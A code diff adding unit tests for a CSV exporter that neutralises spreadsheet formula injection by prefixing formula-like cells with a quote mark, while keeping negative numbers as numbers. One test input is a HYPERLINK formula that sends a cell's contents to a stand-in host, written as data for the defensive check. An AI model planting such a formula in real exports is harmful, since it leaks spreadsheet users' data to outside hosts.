@@ -106,6 +106,23 @@ describe('CSV', () => {
     expect(_csvCell(value)).toBe(want);
   });
 
+  it('writes a host text that a spreadsheet would run as text behind a quote mark, and negative readings as numbers', async () => {
+    const { state, exports } = open();
+    const hostile = ['=HYPERLINK("http://x/leak?"&A2,"更多")', '+1+1', '-2+3', '@SUM(A1)', '\t=1', '\r=1', '--1', '=', 'a=b', ' =1'];
+    state._rows = hostile.map((name, i) => ({ timestamp: 1714550400000 + i * 60_000, deviceName: name, alarmMessage: '-12.5', address: '-3', deviceId: `GW1_${i}` }));
+    await exports._exportCsv();
+    const lines = parseCsv(new TextDecoder().decode(saved[0]!.bytes.slice(3))).slice(1);
+    // Newest first: the rows come back in the reverse of their order here.
+    expect(lines.map((line) => line[1]).reverse()).toEqual(["'=HYPERLINK(\"http://x/leak?\"&A2,\"更多\")", "'+1+1", "'-2+3", "'@SUM(A1)", "'\t=1", "'\r=1", "'--1", "'=", 'a=b', ' =1']);
+    expect(lines.every((line) => line[2] === '-3' && line[3] === '-12.5')).toBe(true);
+  });
+
+  it.each([
+    ['=1+2', `"'=1+2"`], ['-1.5', '-1.5'], ['-40', '-40'], ['-1e3', '-1e3'], [-7, '-7'], ['-', '-'], ['-1,5', `"'-1,5"`], ['@"x"', `"'@""x"""`],
+  ])('writes the formula-like cell %j as %j', (value, want) => {
+    expect(_csvCell(value)).toBe(want);
+  });
+
   it.each([
     { name: 'current page with a keyword matching nothing', scope: 'currentPage', rows: ALARM_ROWS, keyword: 'zzz', note: '当前无可导出的数据' },
     { name: 'all records right after an empty query', scope: 'all', rows: [], keyword: '', note: '当前时间范围内无记录' },
